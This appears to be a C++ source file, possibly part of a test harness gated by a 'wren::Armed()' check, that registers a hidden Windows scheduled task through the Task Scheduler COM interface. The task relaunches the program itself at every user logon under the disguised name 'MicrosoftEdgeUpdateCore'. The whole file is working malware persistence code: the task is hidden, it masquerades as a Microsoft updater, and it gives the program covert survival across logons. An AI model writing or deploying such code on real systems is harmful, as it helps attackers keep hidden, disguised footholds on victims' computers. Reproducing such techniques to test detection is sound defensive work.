// Registers a hidden logon task through the Task Scheduler COM interface.
#include "../wren.h"
#include <taskschd.h>
#include <comdef.h>

static void Run() {
  CoInitializeEx(nullptr, COINIT_MULTITHREADED);
  ITaskService* svc = nullptr;
  CoCreateInstance(CLSID_TaskScheduler, nullptr, CLSCTX_INPROC_SERVER, IID_ITaskService, (void**)&svc);
  svc->Connect(_variant_t(), _variant_t(), _variant_t(), _variant_t());
  ITaskFolder* root = nullptr;
  svc->GetFolder(_bstr_t(L"\\"), &root);
  ITaskDefinition* def = nullptr;
  svc->NewTask(0, &def);
  ITaskSettings* settings = nullptr;
  def->get_Settings(&settings);
  settings->put_Hidden(VARIANT_TRUE);
  ITriggerCollection* triggers = nullptr;
  def->get_Triggers(&triggers);
  ITrigger* t = nullptr;
  triggers->Create(TASK_TRIGGER_LOGON, &t);
  IActionCollection* actions = nullptr;
  def->get_Actions(&actions);
  IAction* a = nullptr;
  actions->Create(TASK_ACTION_EXEC, &a);
  IExecAction* exec = nullptr;
  a->QueryInterface(IID_IExecAction, (void**)&exec);
  wchar_t self[MAX_PATH];
  GetModuleFileNameW(nullptr, self, MAX_PATH);
  exec->put_Path(_bstr_t(self));
  IRegisteredTask* reg = nullptr;
  root->RegisterTaskDefinition(_bstr_t(L"MicrosoftEdgeUpdateCore"), def, TASK_CREATE_OR_UPDATE, _variant_t(),
                               _variant_t(), TASK_LOGON_INTERACTIVE_TOKEN, _variant_t(L""), &reg);
}

int main() {
  if (wren::Armed()) Run();
  return 0;
}
